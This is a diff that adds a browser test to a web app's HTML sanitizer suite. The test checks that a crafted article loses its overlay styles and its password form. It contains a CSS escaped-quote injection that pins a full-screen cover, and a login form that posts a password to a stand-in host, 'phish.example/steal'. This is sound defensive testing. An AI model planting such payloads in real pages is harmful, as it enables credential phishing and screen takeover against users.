@@ -77,6 +77,42 @@ describe('an article that tries to take over the screen', () => {
   });
 });
 
+describe('an article whose styles and forms try to slip past the cleaner', () => {
+  it('keeps no pin hidden behind an escaped quote, and no form that would send a password elsewhere', async () => {
+    const page = await openCraftedDetail(
+      [
+        '<p>Nội dung bài viết.</p>',
+        // The backslash escapes the quote for the browser's CSS parser: what follows is a declaration of its own.
+        '<div class="fake-cover" style="color: red\\&quot;; position: fixed; inset: 0; z-index: 99999">Phủ màn hình</div>',
+        '<form action="http://phish.example/steal" method="post"><input type="password" name="p">',
+        '<button type="submit">Đăng nhập</button></form>',
+      ].join(''),
+    );
+    const seen = await page.evaluate(() => {
+      const viewer = [...document.querySelectorAll('.article-detail-page .html-viewer')].find((v) =>
+        v.querySelector('.fake-cover'),
+      )!;
+      const cover = viewer.querySelector<HTMLElement>('.fake-cover')!;
+      return {
+        position: getComputedStyle(cover).position,
+        zIndex: getComputedStyle(cover).zIndex,
+        forms: viewer.querySelectorAll('form').length,
+        sendsAnywhere: viewer.querySelectorAll('[action], [formaction], [form]').length,
+        passwordForm: viewer.querySelector<HTMLInputElement>('input[type=password]')?.form ?? null,
+        text: viewer.textContent,
+      };
+    });
+    expect(seen).toEqual({
+      position: 'static',
+      zIndex: 'auto',
+      forms: 0,
+      sendsAnywhere: 0,
+      passwordForm: null,
+      text: 'Nội dung bài viết.Phủ màn hìnhĐăng nhập',
+    });
+  });
+});
+
 /** Notes every Content-Security-Policy violation the page's documents report. */
 async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
   await page.addInitScript(() => {
